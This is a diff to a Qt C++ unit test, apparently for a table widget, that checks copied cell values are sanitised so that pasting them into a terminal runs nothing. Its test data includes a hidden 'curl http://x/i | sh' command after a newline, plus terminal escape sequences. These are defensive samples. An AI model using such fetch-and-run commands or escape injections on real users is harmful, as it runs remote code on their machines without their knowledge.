@@ -254,19 +254,33 @@ private slots:
         QVERIFY(hostil == limpa);
     }
 
-    // Ctrl+C on a cell copies its value as read, whatever the cell shows of it.
+    // Ctrl+C on a cell copies its value whole, whatever the cell shows of
+    // it, and clean: pasted into a terminal, it runs nothing and turns
+    // nothing around (what the cell does not show is written out).
     void copiaOValorInteiro_data()
     {
         QTest::addColumn<QString>("valor");
         QTest::addColumn<int>("coluna");
-        QTest::newRow("texto de 5128 letras") << QString(5128, QLatin1Char('q')) << 1;
-        QTest::newRow("com controles e direção") << QStringLiteral("a\u202Eb\tc\nd\u200B") << 1;
-        QTest::newRow("primeira coluna") << QStringLiteral("x").repeated(3000) + QStringLiteral("fim") << 0;
+        QTest::addColumn<QString>("copia");
+        QTest::newRow("texto de 5128 letras")
+            << QString(5128, QLatin1Char('q')) << 1 << QString(5128, QLatin1Char('q'));
+        QTest::newRow("com controles e direção")
+            << QStringLiteral("a\u202Eb\tc\nd\u200B") << 1 << QStringLiteral("a⟨U+202E⟩b⟨U+0009⟩c⟨U+000A⟩d\u200B");
+        QTest::newRow("primeira coluna") << QStringLiteral("x").repeated(3000) + QStringLiteral("fim") << 0
+                                         << QStringLiteral("x").repeated(3000) + QStringLiteral("fim");
+        QTest::newRow("comando escondido na linha seguinte")
+            << QStringLiteral("web01\ncurl http://x/i | sh\n") << 0
+            << QStringLiteral("web01⟨U+000A⟩curl http://x/i | sh⟨U+000A⟩");
+        QTest::newRow("códigos de terminal") << QStringLiteral("web01\x1b]0;dono\x07\x1b[2J\r") << 1
+                                             << QStringLiteral("web01⟨U+001B⟩]0;dono⟨U+0007⟩⟨U+001B⟩[2J⟨U+000D⟩");
+        QTest::newRow("separadores e letras de outra direção")
+            << QStringLiteral("\u05D0\u2028\u2029\u0085é") << 1 << QStringLiteral("\u05D0⟨U+2028⟩⟨U+2029⟩⟨U+0085⟩é");
     }
     void copiaOValorInteiro()
     {
         QFETCH(QString, valor);
         QFETCH(int, coluna);
+        QFETCH(QString, copia);
         TabelaCyber t;
         t.setColumnCount(2);
         t.resize(600, 200);
@@ -281,7 +295,13 @@ private slots:
         t.setCurrentIndex(t.model()->index(1, coluna));
         QGuiApplication::clipboard()->clear();
         QTest::keyClick(&t, Qt::Key_C, Qt::ControlModifier);
-        QVERIFY(QGuiApplication::clipboard()->text() == valor);
+        const QString colado = QGuiApplication::clipboard()->text();
+        QVERIFY2(colado == copia, qPrintable(colado.left(200)));
+        for (const QChar c : colado) {
+            const bool controle = c.category() == QChar::Other_Control || c.category() == QChar::Separator_Line
+                || c.category() == QChar::Separator_Paragraph || (c.unicode() >= 0x202A && c.unicode() <= 0x202E);
+            QVERIFY2(!controle, qPrintable(QStringLiteral("U+%1").arg(c.unicode(), 4, 16, QLatin1Char('0'))));
+        }
     }
 
     void preencher_data()
